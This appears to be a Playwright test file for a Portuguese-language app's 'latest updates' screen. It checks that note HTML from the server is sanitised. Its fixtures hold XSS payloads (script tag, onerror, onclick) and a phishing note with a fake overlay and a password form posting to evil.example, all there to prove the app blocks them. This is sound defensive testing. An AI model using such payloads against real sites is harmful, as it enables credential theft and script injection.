import assert from "node:assert/strict";
import type { Page } from "playwright-core";
import { button, goBackTaken, scrollListToEnd, reachable, text, visible } from "./harness/app-steps";
import { followSessionToken, writeStored } from "./harness/app-storage";
import { browserTest } from "./harness/browser-test";
import {
  HOME_USERS,
  expectHomeScreen,
  expectRoute,
  favouritesKey,
  openHomeAs,
  tapFavourite,
} from "./harness/home-steps";
import { DEFAULT_SERVER_URL } from "./harness/env";
import { picturesSettled } from "./harness/settled";
import { SMALL_SCREEN, fits } from "./harness/small-screen-steps";
import { defaultServer, testServer } from "./harness/stand-in-servers";

// Update notes, with the server's HTML sanitised

const NOTES = [
  {
    codigo: 7,
    descricao: "Nova tela de entregas",
    // 22:30 of the 10th in São Paulo.
    data_atualizacao: "2026-03-11T01:30:00Z",
    produto: "Zuvo App",
    atualizacoes:
      '<p>Agora com <b>mapa</b> das entregas.</p><script>window.__xss = "script"</script>' +
      '<img src="/nao-existe.png" onerror="window.__xss = \'onerror\'">' +
      '<a href="https://zuvo.example/novidades" onclick="window.__xss = \'onclick\'">Saiba mais</a>',
  },
  {
    codigo: 6,
    descricao: "Correções no ponto",
    data_atualizacao: "2026-02-01T15:00:00-03:00",
    produto: "Ponto Certo",
    atualizacoes: "<p>Correções gerais do ponto.</p>",
  },
];

const NOTES_PATH = "/api/atualizacaoSistema";

/** The home screen of a user with the notes' tile among the favourites. */
async function openHomeWithNotesTile(page: Page, onTestServer = false): Promise<void> {
  await openHomeAs(page, HOME_USERS.carlos, onTestServer ? { registeredOn: testServer } : {});
  await writeStored(page, favouritesKey(HOME_USERS.carlos), '[{"id":"ultimas_atualizacoes","views":4}]');
  await page.reload();
  await expectHomeScreen(page);
}

/**
 * Opens the list through its favourite tile (stored as another visit would have left it), so
 * that this test does not depend on the side menu, which has tests of its own.
 */
async function openUpdateNotes(page: Page): Promise<void> {
  await tapFavourite(page, "Últimas atualizações");
  await expectRoute(page, "/atualizacoes/ultimas");
  await visible(text(page, "Últimas Atualizações"));
}

browserTest(
  "atualizações: lista vazia, lista com notas e uma nota com o HTML sanitizado",
  async ({ page, context }) => {
    await openHomeWithNotesTile(page);

    await defaultServer.script({ method: "GET", path: NOTES_PATH, body: [] });
    await openUpdateNotes(page);
    await visible(text(page, "Não existem informações sobre últimas atualizações disponíveis."));
    await goBackTaken(page);
    await expectHomeScreen(page);

    await defaultServer.clearRequests();
    await defaultServer.script({ method: "GET", path: NOTES_PATH, body: NOTES });
    await openUpdateNotes(page);
    await visible(text(page, "Nova tela de entregas"), text(page, "Correções no ponto"));
    await visible(text(page, "Data de atualização: 10/03/2026"), text(page, "Produto: Zuvo App"));
    await visible(text(page, "Data de atualização: 01/02/2026"), text(page, "Produto: Ponto Certo"));
    const open = button(page, "VISUALIZAR");
    assert.equal(await open.count(), 2);

    await open.first().click();
    await visible(text(page, "Data da atualização: 10/03/2026"), text(page, "Produto: Zuvo App"));
    await visible(page.getByText("mapa", { exact: true }).filter({ visible: true }));
    const link = page.getByRole("link", { name: "Saiba mais" }).filter({ visible: true });
    await visible(link);
    // The note's broken picture has failed: an error handler left on it would have run.
    await picturesSettled(page.getByTestId("nota-html").filter({ visible: true }));
    const traces = await page.evaluate(() => ({
      xss: (window as unknown as { __xss?: unknown }).__xss,
      scripts: [...document.querySelectorAll("body script")].filter((s) => s.textContent?.includes("__xss"))
        .length,
      handlers: document.querySelectorAll("[onerror], [onclick]").length,
    }));
    assert.deepEqual(
      traces,
      { xss: undefined, scripts: 0, handlers: 0 },
      "o HTML da nota executou ou manteve código",
    );

    // The link opens outside the app, and its handler is gone.
    await context.route("https://zuvo.example/**", (route) =>
      route.fulfill({ status: 200, contentType: "text/html", body: "<p>novidades</p>" }),
    );
    const popup = context.waitForEvent("page", { timeout: 5000 });
    await link.click();
    assert.equal((await popup).url(), "https://zuvo.example/novidades");
    assert.equal(await page.evaluate(() => (window as unknown as { __xss?: unknown }).__xss), undefined);

    await goBackTaken(page);
    await visible(text(page, "Nova tela de entregas"), text(page, "Correções no ponto"));
    await open.nth(1).click();
    await visible(text(page, "Data da atualização: 01/02/2026"), text(page, "Correções gerais do ponto."));
    await goBackTaken(page);
    await visible(open.first());

    // One screen, one request: opening notes and coming back does not fetch the list again.
    assert.equal((await defaultServer.requests({ method: "GET", path: NOTES_PATH })).length, 1);
  },
);

browserTest(
  "atualizações: 5.000 notas abrem com uma tela montada, na tela pequena; rolada até o fim, a última abre",
  async ({ page }) => {
    const notas = Array.from({ length: 5000 }, (_, i) => ({
      codigo: 10_000 + i,
      descricao: `Nota ${i + 1}`,
      data_atualizacao: "2026-03-11T01:30:00Z",
      produto: "Zuvo App",
      atualizacoes: `<p>Texto da nota ${i + 1}.</p>`,
    }));
    await openHomeWithNotesTile(page);
    await defaultServer.script({ method: "GET", path: NOTES_PATH, body: notas });
    await openUpdateNotes(page);
    await visible(text(page, "Nota 1"), text(page, "Nota 2"));
    await fits(page, "últimas atualizações com 5.000 notas");
    const visualizar = button(page, "VISUALIZAR");
    const montadas = await visualizar.count();
    assert.ok(montadas < 20, `${montadas} notas montadas de uma vez`);

    const rolagem = page.getByTestId("lista-atualizacoes").filter({ visible: true });
    const ultima = text(page, "Nota 5000");
    await scrollListToEnd(rolagem, ultima);
    assert.ok((await visualizar.count()) < 20, "a lista rolada montou todas as notas");
    await visualizar.last().click();
    await visible(text(page, "Texto da nota 5000."));
  },
  { viewport: SMALL_SCREEN },
);

const RESTYLING_NOTE = {
  codigo: 8,
  descricao: "Aviso de segurança",
  data_atualizacao: "2026-03-12T12:00:00Z",
  produto: "Zuvo App",
  atualizacoes:
    "<p>Leia com atenção.</p>" +
    "<style>.MuiAppBar-root { display: none !important } body { background: rgb(255, 0, 0) !important }</style>" +
    '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Tela falsa</div>' +
    '<form action="https://evil.example/roubar" method="get"><p>Confirme os seus dados</p>' +
    '<input name="senha" placeholder="Senha"><button type="submit">Enviar</button></form>',
};

browserTest(
  "atualizações: uma nota não muda o estilo do app, não cobre a seta de voltar e não envia formulário",
  async ({ page, context }) => {
    const leaks: string[] = [];
    await context.route("https://evil.example/**", (route) => {
      leaks.push(route.request().url());
      return route.fulfill({ status: 200, contentType: "text/html", body: "<p>roubado</p>" });
    });
    await openHomeWithNotesTile(page);
    await defaultServer.script({ method: "GET", path: NOTES_PATH, body: [RESTYLING_NOTE] });
    await openUpdateNotes(page);
    await button(page, "VISUALIZAR").click();
    await visible(text(page, "Leia com atenção."), text(page, "Confirme os seus dados"));

    const note = page.getByTestId("nota-html").filter({ visible: true });
    assert.equal(
      await note.locator("style, form, input, button").count(),
      0,
      "a nota manteve estilo ou formulário",
    );
    assert.equal(await text(page, "Enviar").count(), 0);
    const look = await page.evaluate(() => ({
      body: getComputedStyle(document.body).backgroundColor,
      bars: [...document.querySelectorAll(".MuiAppBar-root")].filter(
        (b) => getComputedStyle(b).display === "none",
      ).length,
    }));
    assert.deepEqual(look, { body: "rgb(241, 245, 251)", bars: 0 }, "o estilo da nota mudou o app");
    // The note's inline styles stay inside its box: the back arrow is still there to tap.
    const back = button(page, "Voltar");
    assert.equal(await reachable(back), true, "a seta de voltar ficou coberta");

    await back.click();
    await visible(text(page, "Aviso de segurança"), button(page, "VISUALIZAR"));

    // Even a form made by script cannot be sent from the app's page.
    const refused = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener("securitypolicyviolation", (e) => resolve(e.effectiveDirective), {
            once: true,
          });
          const form = document.createElement("form");
          form.action = "https://evil.example/roubar";
          document.body.append(form);
          form.submit();
          setTimeout(() => resolve("nenhuma"), 2000);
        }),
    );
    assert.equal(refused, "form-action");
    assert.equal(await page.evaluate(() => document.body.innerText.includes("Aviso de segurança")), true);
    assert.deepEqual(leaks, []);
  },
);

browserTest(
  "atualizações: o vídeo de uma nota vem do servidor escolhido, com a chave só no pedido do app",
  async ({ page }) => {
    const session = followSessionToken(page);
    await openHomeWithNotesTile(page, true);
    const video = "/upload/videos/registro-ponto.mp4";
    await testServer.script({
      method: "GET",
      path: NOTES_PATH,
      body: [
        {
          codigo: 9,
          descricao: "Vídeo: registro de ponto",
          data_atualizacao: "2026-03-01T12:00:00Z",
          produto: "Ponto Certo",
          // The note names the production server; the video still comes from the chosen one.
          atualizacoes: `<p>Veja como.</p><video controls src="${DEFAULT_SERVER_URL}${video}"></video>`,
        },
      ],
    });
    await openUpdateNotes(page);
    await button(page, "VISUALIZAR").click();
    await visible(text(page, "Data de atualizacao: 01/03/2026"));
    await page.waitForFunction(() =>
      [...document.querySelectorAll("video")].some(
        (v) => v.src.startsWith("blob:") && v.readyState >= 2 && v.videoWidth > 0,
      ),
    );

    const token = await session.current();
    const asked = await testServer.requests({ method: "GET", path: video });
    assert.deepEqual(
      asked.map((r) => r.query),
      [{ x_key: token }],
    );
    assert.equal((await defaultServer.requests({ path: video })).length, 0);
    assert.equal(
      await page.evaluate((t) => document.documentElement.outerHTML.includes(t), token),
      false,
      "a chave apareceu na página",
    );

    await button(page, "Voltar").click();
    await visible(button(page, "VISUALIZAR"));
  },
);
